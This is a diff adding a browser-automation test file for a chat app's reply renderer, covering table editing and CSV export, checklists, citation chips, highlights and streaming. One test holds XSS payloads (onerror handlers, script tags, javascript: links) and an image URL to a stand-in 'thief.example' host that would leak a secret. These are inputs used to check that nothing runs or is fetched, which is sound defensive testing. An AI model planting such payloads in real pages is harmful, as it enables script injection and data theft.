@@ -1,0 +1,220 @@
+import type { Page } from 'puppeteer-core'
+import { expect, test, vi } from 'vitest'
+import type { CitationSource } from '../../../../common/citations.ts'
+import type { AssistantMessage } from '../../../../common/messages.ts'
+import { type Bench, start } from '../../../start.ts'
+import { builtWindow } from '../../window.ts'
+
+const openWindow = builtWindow()
+
+const named = (name: string) => `[aria-label="${name}"]`
+const see = (page: Page, text: string) => page.waitForSelector(`::-p-text(${text})`)
+const press = (page: Page, name: string) => page.locator(named(name)).click()
+const pressText = (page: Page, text: string) => page.locator(`button::-p-text(${text})`).click()
+const texts = (page: Page, selector: string) =>
+  page.$$eval(selector, (all) => all.map((one) => one.textContent))
+const cells = (page: Page) => texts(page, 'tbody td:not(.row-actions)')
+
+const source = (n: number, more: Partial<CitationSource> = {}): CitationSource => ({
+  ...{ n, id: `src_${n}`, kind: 'web', title: `Page ${n}`, url: `https://page${n}.example/a` },
+  ...{ domain: `page${n}.example`, fileName: null, fileId: null, snippet: `Said by ${n}`, excerpt: '' },
+  ...{ seenAt: 1_700_000_000_000, verified: true },
+  ...more,
+})
+
+/** A window on a chat with this one answer. */
+async function open(bench: Bench, text: string, more: Partial<AssistantMessage> = {}) {
+  const { id } = await bench.post('/api/chats')
+  const chat = bench.app.store.getChat(id)!
+  const parts = [{ type: 'text' as const, text }]
+  chat.messages.push({
+    ...{ id: 'a1', role: 'assistant', status: 'done', createdAt: 1, model: chat.model, parts },
+    ...more,
+  })
+  bench.app.store.saveChat(chat, true)
+  await bench.put('/api/settings', { split: { chatIds: [id], ratio: 0.5, focused: 0 } })
+  const page = await openWindow(bench)
+  await page.browserContext().overridePermissions(bench.url, ['clipboard-read', 'clipboard-write'])
+  const saved = async () => (await bench.get(`/api/chats/${id}`)).messages[0].parts[0].structuredState
+  const reload = async () => {
+    await page.goto(`${bench.url}/?t=${bench.token}`)
+    await page.waitForSelector('.md')
+  }
+  return { id, page, saved, reload }
+}
+
+const clipboard = (page: Page) => page.evaluate(() => navigator.clipboard.readText())
+
+const DRIVES = `| Drive | Used |
+|---|--:|
+| Archive | **3.3** [1] |
+| Photos | $4,900 |
+| Films | =SUM(A1) |`
+
+test('a table is edited, sorted, filtered and exported, and is still so after a reload', async () => {
+  await using bench = await start()
+  const { page, saved, reload } = await open(bench, DRIVES, { sources: [source(1)] })
+  await see(page, '3 rows')
+  expect(await cells(page)).toEqual(['Archive', '3.31', 'Photos', '$4,900', 'Films', '=SUM(A1)'])
+
+  await press(page, 'Edit cell row 1 column Drive')
+  await page.keyboard.type('Attic')
+  await page.keyboard.press('Enter')
+  await press(page, 'Edit cell row 2 column Drive')
+  await page.keyboard.type('never mind')
+  await page.keyboard.press('Escape')
+  await press(page, 'Delete row 3')
+  await press(page, 'Sort by Used')
+  await press(page, 'Sort by Used')
+  await pressText(page, 'Add row')
+  const changed = ['Photos', '$4,900', 'Attic', '3.31', '', '']
+  expect(await cells(page)).toEqual(changed)
+  expect(await page.$eval('th', (header) => header.ariaSort)).toBe('none')
+
+  await pressText(page, 'Copy CSV')
+  await see(page, 'Copied')
+  expect(await clipboard(page)).toBe('Drive,Used\nPhotos,"$4,900"\nAttic,3.3\n,\n')
+  await page.type(named('Filter rows'), 'pHo')
+  await see(page, '1 row (filtered)')
+
+  const state = {
+    kind: 'table',
+    edits: { '0,0': 'Attic' },
+    addedRows: [['', '']],
+    deletedRows: ['b2'],
+    sortCol: 1,
+    sortDir: 'desc',
+  }
+  await vi.waitFor(async () => expect(Object.values((await saved()) ?? {})).toEqual([state]), 5000)
+  await reload()
+  await see(page, '3 rows')
+  expect(await cells(page)).toEqual(changed)
+  await press(page, 'Reset table')
+  expect(await cells(page)).toEqual(['Archive', '3.31', 'Photos', '$4,900', 'Films', '=SUM(A1)'])
+})
+
+test('200 rows of a long table show, and are exported', async () => {
+  await using bench = await start()
+  const rows = Array.from({ length: 250 }, (_, index) => `| ${index} | =${index} |`)
+  const { page } = await open(bench, `| n | f |\n|---|---|\n${rows.join('\n')}`)
+  await see(page, 'Showing 200 of 250')
+  await pressText(page, 'Show all 250 rows')
+  await page.waitForSelector(named('Delete row 250'))
+  await press(page, 'Expand table')
+  await page.waitForSelector('[role=dialog] td')
+  await page.locator('[role=dialog] button::-p-text(Copy CSV)').click()
+  await see(page, 'Copied')
+  const lines = (await clipboard(page)).trimEnd().split('\n')
+  expect([lines.length, lines[1]]).toEqual([201, `0,"'=0"`])
+})
+
+test('a checklist keeps its ticks', async () => {
+  await using bench = await start()
+  const { page, reload } = await open(bench, '- [x] Order *it*\n- [ ] Copy it\n\n  soon\n- [ ] Label it')
+  const ticks = () => page.$$eval('.md input', (all) => all.map((one) => one.checked))
+  await see(page, '1/3 done')
+  await press(page, 'Task: Copy it')
+  await see(page, '2/3 done')
+  await page.locator('.md label::-p-text(Order)').click()
+  await see(page, '1/3 done')
+  await new Promise((saved) => setTimeout(saved, 800))
+  await reload()
+  await see(page, '1/3 done')
+  expect(await ticks()).toEqual([false, true, false])
+  await press(page, 'Reset checklist')
+  expect(await ticks()).toEqual([true, false, false])
+})
+
+test('markers are chips, and lead to the sources', async () => {
+  await using bench = await start()
+  const text = `**Well [1]** and [2], [3](https://x.example), \`[1]\` [docs].
+
+- a list [1]
+- whole
+
+[1]: https://not-this.example
+[docs]: https://docs.example`
+  const sources = [source(3), source(1, { kind: 'file', url: null, domain: '', fileName: 'a.pdf' })]
+  const { page } = await open(bench, text, { sources })
+  await page.waitForSelector('.md li .cite')
+  expect(await texts(page, '.md .cite')).toEqual(['1', '1'])
+  expect(await texts(page, '.md a')).toEqual(['3', 'docs'])
+  const missing = '[title="No source with this number is in the registry for this message"]'
+  expect(await texts(page, missing)).toEqual([' [2]'])
+
+  await page.hover('.md .cite')
+  await see(page, 'Click to open source')
+  await page.click('.md .cite')
+  await see(page, 'PDF/image sources show extracted text here')
+  await pressText(page, 'Copy citation')
+  await see(page, 'Copied')
+  expect(await clipboard(page)).toBe('[1] Page 1')
+  await press(page, 'Source 3: Page 3')
+  await see(page, 'Said by 3')
+  await pressText(page, 'Re-fetch excerpt')
+  await page.waitForSelector(named('Retry fetch'))
+  await see(page, 'Said by 3')
+})
+
+test('nothing in a reply runs, and nothing is fetched from outside before a click', async () => {
+  await using bench = await start()
+  const { page } = await open(
+    bench,
+    `<img src=x onerror="window.hit=1"> <script>window.hit=1</script>
+
+[a](javascript:window.hit=1) ![secret](https://thief.example/?q=secret) $\\href{javascript:window.hit=1}{x}$
+
+\`\`\`html
+<script>window.hit=1</script>
+\`\`\``,
+  )
+  const asked: string[] = []
+  page.on('request', (request) => asked.push(request.url()))
+  await see(page, 'Show picture from thief.example')
+  expect(await page.$$('.md :is(img, script, iframe, a[href])')).toEqual([])
+  expect(await page.evaluate(() => 'hit' in window)).toBe(false)
+  await pressText(page, 'Show picture from thief.example')
+  await vi.waitUntil(() => asked.includes('https://thief.example/?q=secret'))
+})
+
+test('highlights mark the first place of their text, whatever else stands there', async () => {
+  await using bench = await start()
+  const highlights = ['second words', 'first words', 'in code', 'missing'].map((text, index) => ({
+    ...{ id: `h${index}`, text, createdAt: 1 },
+  }))
+  const { page } = await open(
+    bench,
+    'Some **first words**, then first words [1].\n\n    second\n\nThe second words and second words, `in code`.',
+    {
+      sources: [source(1)],
+      bookmark: { savedAt: 1, pinned: false, note: '', tags: [], highlights },
+    },
+  )
+  await page.waitForSelector('.md mark')
+  const marked = await page.$$eval('.md mark', (all) =>
+    all.map((mark) => `${mark.parentElement!.tagName} ${mark.textContent}`),
+  )
+  expect(marked).toEqual(['STRONG first words', 'P second words', 'CODE in code'])
+})
+
+test('while a reply streams its pieces stand still; afterwards they can be used', async () => {
+  await using bench = await start()
+  const { page, id } = await open(bench, 'Hello.')
+  let end = () => {}
+  const more = new Promise<void>((go) => {
+    end = go
+  })
+  const code = '```\nconst a = "b"\n```'
+  bench.model.reply(
+    { text: `${DRIVES}\n\n- [ ] task\n\n${code}\n\nSum $x^2$`, tools: [{ name: 'wait' }] },
+    { text: 'Done.', wait: more },
+  )
+  void more
+  void end
+  await bench.ask(id, 'Go on')
+  await page.waitForSelector('.md .hljs-string')
+  await see(page, '0/1 done')
+  await pressText(page, 'Copy code')
+  await see(page, 'Copied')
+  expect(await clipboard(page)).toBe('const a = "b"')
+})
